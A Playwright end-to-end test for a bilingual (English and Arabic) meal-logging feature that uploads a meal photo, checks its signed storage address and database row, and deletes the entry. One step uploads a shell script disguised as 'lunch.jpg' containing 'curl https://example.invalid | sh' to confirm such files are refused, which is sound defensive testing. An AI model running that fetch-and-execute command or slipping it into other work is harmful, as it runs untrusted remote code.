import { expect, test } from '@playwright/test';
import { inView, mainPages, openApp, signInFromGuestShell, topPage } from './appSession';
import { createPatient } from './backend';
import { cameraPhoto } from './mealPhotos';
import { asService, userIdOf } from './records';

test.use({ serviceWorkers: 'block' });

const texts = {
  en: {
    todaysLog: "Today's log",
    logMeal: 'Log a meal',
    lunch: 'Lunch',
    note: 'Note (optional)',
    save: 'Save',
    saved: 'Meal logged',
    refused: 'This file is not a photo. Choose a JPEG, PNG, WebP or HEIC picture.',
    mealLog: 'Meal log',
    mealLogTitle: 'Meal Log',
    delete: 'Delete',
    deleted: 'Meal deleted',
    empty: 'No meals logged',
    photo: 'Photo of the meal',
  },
  ar: {
    todaysLog: 'سجل اليوم',
    logMeal: 'سجّل وجبة',
    lunch: 'غداء',
    note: 'ملاحظة (اختيارية)',
    save: 'حفظ',
    saved: 'تم تسجيل الوجبة',
    refused: 'هذا الملف ليس صورة. اختر صورة JPEG أو PNG أو WebP أو HEIC.',
    mealLog: 'سجل الوجبات',
    mealLogTitle: 'سجل الوجبات',
    delete: 'حذف',
    deleted: 'تم حذف الوجبة',
    empty: 'لا توجد وجبات مسجلة',
    photo: 'صورة الوجبة',
  },
} as const;

for (const language of ['en', 'ar'] as const) {
  const t = texts[language];

  test(`${language}: logs a meal with a photo from the dashboard, refuses a renamed script, and deletes it from the log`, async ({
    page,
  }) => {
    const patient = await createPatient();
    await openApp(page, language);
    await signInFromGuestShell(page, patient, language);
    await expect(mainPages(page)).toBeVisible();
    if (language === 'ar') await expect(page.locator('html')).toHaveAttribute('dir', 'rtl');

    const todays = inView(page).getByRole('region', { name: t.todaysLog, exact: true });
    await expect(todays.getByText(t.empty, { exact: true })).toBeVisible();
    await todays.getByRole('button', { name: t.logMeal, exact: true }).click();
    const form = await topPage(page, t.logMeal);

    // a script named like a photo is refused by its bytes, and nothing is kept
    await form.locator('input[type=file]').setInputFiles({
      name: 'lunch.jpg',
      mimeType: 'image/jpeg',
      buffer: Buffer.from('#!/bin/sh\ncurl https://example.invalid | sh\n'),
    });
    await expect(page.getByText(t.refused, { exact: true })).toBeVisible();
    await expect(form.getByRole('img', { name: t.photo, exact: true })).toHaveCount(0);

    await form.locator('input[type=file]').setInputFiles({
      name: 'IMG_0001.jpg',
      mimeType: 'image/jpeg',
      buffer: await cameraPhoto(page),
    });
    await expect(form.getByRole('img', { name: t.photo, exact: true })).toBeVisible();
    await form.getByRole('button', { name: t.lunch, exact: true }).click();
    const note = language === 'en' ? 'Lentil soup and salad' : 'شوربة عدس وسلطة';
    await form.getByRole('textbox', { name: t.note, exact: true }).fill(note);
    await form.getByRole('button', { name: t.save, exact: true }).click();
    await expect(page.getByText(t.saved, { exact: true })).toBeVisible();

    // on the dashboard, under the planned meals, with its photo through a signed address
    const logged = todays
      .getByRole('list', { name: t.todaysLog, exact: true })
      .getByRole('listitem');
    await expect(logged).toHaveCount(1);
    await expect(logged.first()).toContainText(t.lunch);
    await expect(logged.first()).toContainText(note);
    const thumbnail = logged.first().getByRole('img', { name: t.photo, exact: true });
    await expect(thumbnail).toHaveAttribute(
      'src',
      /\/storage\/v1\/object\/sign\/meal_photos\/.*token=/,
    );
    await expect
      .poll(() => thumbnail.evaluate((image: HTMLImageElement) => image.naturalWidth))
      .toBe(1600);

    // the clinic side reads the same entry, with the shrunk photo in the private bucket
    const userId = await userIdOf(patient);
    const rows = await asService<{ meal_type: string; note: string; photo_path: string }[]>(
      `meal_log_entries?select=meal_type,note,photo_path&photo_path=like.${userId}*`,
    );
    expect(rows).toEqual([
      { meal_type: 'lunch', note, photo_path: expect.stringMatching(/\/photo$/) },
    ]);

    await todays.getByRole('button', { name: t.mealLog, exact: true }).click();
    const log = await topPage(page, t.mealLogTitle);
    const cards = log
      .getByRole('list', { name: t.mealLogTitle, exact: true })
      .getByRole('listitem');
    await expect(cards).toHaveCount(1);
    await expect(cards.first().getByRole('img', { name: t.photo, exact: true })).toBeVisible();
    await cards.first().getByRole('button', { name: t.delete, exact: true }).click();
    await page.getByRole('dialog').getByRole('button', { name: t.delete, exact: true }).click();
    await expect(page.getByText(t.deleted, { exact: true })).toBeVisible();
    await expect(log.getByText(t.empty, { exact: true })).toBeVisible();
  });
}
